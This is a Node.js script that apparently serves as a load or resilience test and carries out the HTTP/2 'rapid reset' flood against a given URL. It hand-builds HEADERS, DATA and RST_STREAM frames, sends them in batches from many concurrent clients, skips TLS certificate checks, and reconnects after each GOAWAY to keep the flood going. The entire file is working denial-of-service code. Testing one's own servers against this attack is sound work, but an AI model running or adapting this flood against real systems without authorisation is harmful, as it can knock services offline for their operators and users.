#!/usr/bin/env node
// The "rapid reset" flood for rapid_reset.sh: HTTP/2 clients that open bid request streams and reset each one
// right after its body, written as raw frames so that every stream goes out as HEADERS, DATA and RST_STREAM
// back to back (a library client would drop the DATA of a stream it resets).
//
//   node rapid_reset.mjs URL BODY_FILE CLIENTS STREAMS [HEADER...]
//     CLIENTS clients each send STREAMS such streams, in writes of up to 100, within the connection's
//     flow-control window. A client whose connection the server ends opens a new one and goes on, as an
//     attacker would (and gives up after 20 connections in a row that took no stream).
//     HEADER is "name: value", added to every request. Prints one line when done:
//     "streams S connections C goaway G (codes: ...) answered A seconds T".
import fs from 'node:fs';
import tls from 'node:tls';

const FRAME_DATA = 0;
const FRAME_HEADERS = 1;
const FRAME_RST_STREAM = 3;
const FRAME_SETTINGS = 4;
const FRAME_GOAWAY = 7;
const FRAME_WINDOW_UPDATE = 8;
const FLAG_END_STREAM = 0x1;
const FLAG_ACK = 0x1;
const FLAG_END_HEADERS = 0x4;
const CANCEL = 8;
const BATCH = 100;

function frame(type, flags, stream, payload) {
  const head = Buffer.alloc(9);
  head.writeUIntBE(payload.length, 0, 3);
  head[3] = type;
  head[4] = flags;
  head.writeUInt32BE(stream, 5);
  return Buffer.concat([head, payload]);
}

// HPACK integer with a 7-bit prefix, as a literal's string length (no Huffman coding).
function hpackLength(n) {
  if (n < 127) return Buffer.from([n]);
  const bytes = [127];
  for (n -= 127; n >= 128; n >>= 7) bytes.push((n & 127) | 128);
  bytes.push(n);
  return Buffer.from(bytes);
}

// Every field as a literal without indexing and with a literal name: nothing to keep in step with the server.
function headerBlock(fields) {
  const parts = [];
  for (const [name, value] of fields) {
    const n = Buffer.from(name);
    const v = Buffer.from(value);
    parts.push(Buffer.from([0]), hpackLength(n.length), n, hpackLength(v.length), v);
  }
  return Buffer.concat(parts);
}

class Totals {
  constructor() {
    this.streams = 0;
    this.connections = 0;
    this.goaway = 0;
    this.codes = new Map();
    this.answered = 0;
  }
}

// One connection: sends until it has sent `want` streams or the server ends it; resolves with the number sent.
function connection(url, block, body, want, totals) {
  return new Promise((resolve) => {
    let sent = 0;
    let window = 65535; // the connection's send window; stream windows are larger than one body
    let nextId = 1;
    let ended = false;
    let pending = Buffer.alloc(0);
    const socket = tls.connect({
      host: url.hostname, port: Number(url.port), ALPNProtocols: ['h2'], rejectUnauthorized: false,
    });
    totals.connections += 1;
    const finish = () => {
      if (ended) return;
      ended = true;
      socket.destroy();
      resolve(sent);
    };
    const pump = () => {
      while (!ended && sent < want && window >= body.length) {
        const frames = [];
        for (let i = 0; i < BATCH && sent < want && window >= body.length; i += 1, sent += 1) {
          const id = nextId;
          nextId += 2;
          const code = Buffer.alloc(4);
          code.writeUInt32BE(CANCEL);
          frames.push(frame(FRAME_HEADERS, FLAG_END_HEADERS, id, block), frame(FRAME_DATA, FLAG_END_STREAM, id, body),
            frame(FRAME_RST_STREAM, 0, id, code));
          window -= body.length;
        }
        totals.streams += frames.length / 3;
        if (!socket.write(Buffer.concat(frames))) {
          socket.once('drain', pump);
          return;
        }
      }
      if (sent >= want) setTimeout(finish, 200); // a moment for the server's last frames
    };
    socket.on('secureConnect', () => {
      if (socket.alpnProtocol !== 'h2') {
        finish();
        return;
      }
      socket.write(Buffer.concat([Buffer.from('PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n'), frame(FRAME_SETTINGS, 0, 0, Buffer.alloc(0))]));
      pump();
    });
    socket.on('data', (chunk) => {
      pending = Buffer.concat([pending, chunk]);
      while (pending.length >= 9) {
        const length = pending.readUIntBE(0, 3);
        if (pending.length < 9 + length) break;
        const type = pending[3];
        const flags = pending[4];
        const stream = pending.readUInt32BE(5) & 0x7fffffff;
        const payload = pending.subarray(9, 9 + length);
        pending = pending.subarray(9 + length);
        if (type === FRAME_SETTINGS && !(flags & FLAG_ACK)) {
          socket.write(frame(FRAME_SETTINGS, FLAG_ACK, 0, Buffer.alloc(0)));
        } else if (type === FRAME_WINDOW_UPDATE && stream === 0) {
          window += payload.readUInt32BE(0) & 0x7fffffff;
          pump();
        } else if (type === FRAME_HEADERS) {
          totals.answered += 1;
        } else if (type === FRAME_GOAWAY) {
          totals.goaway += 1;
          const code = payload.readUInt32BE(4);
          totals.codes.set(code, (totals.codes.get(code) ?? 0) + 1);
          finish();
        }
      }
    });
    socket.on('error', finish);
    socket.on('close', finish);
  });
}

async function client(url, block, body, streams, totals) {
  for (let left = streams, refused = 0; left > 0 && refused < 20;) {
    const sent = await connection(url, block, body, left, totals);
    left -= sent;
    refused = sent > 0 ? 0 : refused + 1; // a server that turns every connection away ends the flood
  }
}

const [urlText, bodyFile, clientsText, streamsText, ...extra] = process.argv.slice(2);
if (!urlText || !bodyFile) {
  console.error('usage: rapid_reset.mjs URL BODY_FILE CLIENTS STREAMS [HEADER...]');
  process.exit(2);
}
const url = new URL(urlText);
const body = fs.readFileSync(bodyFile);
const fields = [[':method', 'POST'], [':scheme', 'https'], [':authority', url.host], [':path', url.pathname + url.search],
  ['content-type', 'application/json'], ['content-length', String(body.length)]];
for (const header of extra) {
  const colon = header.indexOf(':');
  fields.push([header.slice(0, colon).trim().toLowerCase(), header.slice(colon + 1).trim()]);
}
const totals = new Totals();
const start = performance.now();
await Promise.all(Array.from({ length: Number(clientsText) }, () =>
  client(url, headerBlock(fields), body, Number(streamsText), totals)));
const codes = [...totals.codes].map(([code, n]) => `${code}: ${n}`).join(', ');
console.log(`streams ${totals.streams} connections ${totals.connections} goaway ${totals.goaway} (codes: ${codes || 'none'})`,
  `answered ${totals.answered} seconds ${((performance.now() - start) / 1000).toFixed(2)}`);
